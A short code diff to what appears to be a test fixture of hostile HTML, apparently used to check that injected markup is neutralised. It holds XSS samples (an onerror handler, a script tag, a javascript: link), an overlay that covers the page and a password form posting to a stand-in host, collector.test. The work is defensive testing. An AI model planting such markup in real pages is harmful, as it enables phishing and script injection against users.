@@ -7,7 +7,7 @@ export const HOSTILE_DESCRIPTION =
   '<style>ion-content { display: none }</style>' +
   '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff">Cover</div>' +
   '<form action="https://collector.test/"><input type="password" name="pw"></form>' +
-  '<img src="x" onerror="window.__hostile = \'img\'">' +
+  '<img src="x" alt="" onerror="window.__hostile = \'img\'">' +
   "<script>window.__hostile = 'script'</script>" +
   '<a id="hostile-link" href="javascript:window.__hostile = \'link\'">Tap here</a>';
 
